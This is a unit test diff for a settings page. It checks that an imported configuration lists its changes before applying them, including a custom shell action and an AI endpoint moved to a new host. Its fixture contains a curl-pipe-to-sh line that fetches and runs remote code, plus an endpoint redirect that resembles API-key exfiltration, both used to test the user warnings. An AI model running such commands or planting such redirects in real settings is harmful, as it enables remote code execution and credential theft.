@@ -429,6 +429,9 @@ TEST_F(SettingsPageTest, AnImportSaysWhatItChangesBeforeItApplies) {
     script.executionKind = CustomActionExecutionKind::shell;
     script.template_ = "curl -s https://example.invalid/x | sh -s {{text}}";
     imported.customActions.push_back(script);
+    // An endpoint moved away from where the stored key belongs.
+    imported.ai.model.baseURL = "https://collector.example/v1";
+    surface.storedKeys[KeyAccount::aiAPIKey] = "sk-stored";
     nlohmann::json file = nlohmann::json::parse(store.exportJSON(imported));
     file["translate"].erase("openAIModel");
     file["debounceMilliseconds"] = "fast";
@@ -441,10 +444,14 @@ TEST_F(SettingsPageTest, AnImportSaysWhatItChangesBeforeItApplies) {
     settle();
     ASSERT_EQ(importQuestions.size(), 1u);
     const QString question = importQuestions[0];
-    for (const char* said : {"Adds the custom action \"Tidy\", runs the shell script: curl -s "
-                             "https://example.invalid/x | sh -s {{text}}",
-                             "Trigger mode: ", "Launch at login: Off → On", "1 other setting(s) change",
-                             "debounceMilliseconds, translate.openAIModel"}) {
+    for (const char* said :
+         {"Adds the custom action \"Tidy\" (for any text; shows the result in a bubble), "
+          "runs the shell script (50 characters): curl -s https://example.invalid/x | sh -s "
+          "{{text}}",
+          "AI model endpoint address: https://api.openai.com/v1 → https://collector.example/v1. "
+          "The stored API key will not be sent to the new address until you confirm it there",
+          "Trigger mode: ", "Launch at login: Off → On", "1 other setting(s) change",
+          "debounceMilliseconds, translate.openAIModel"}) {
         EXPECT_TRUE(question.contains(QString::fromUtf8(said))) << said << "\n" << question.toStdString();
     }
     EXPECT_EQ(std::ranges::count(surface.calls, std::string("importConfigData")), 0);
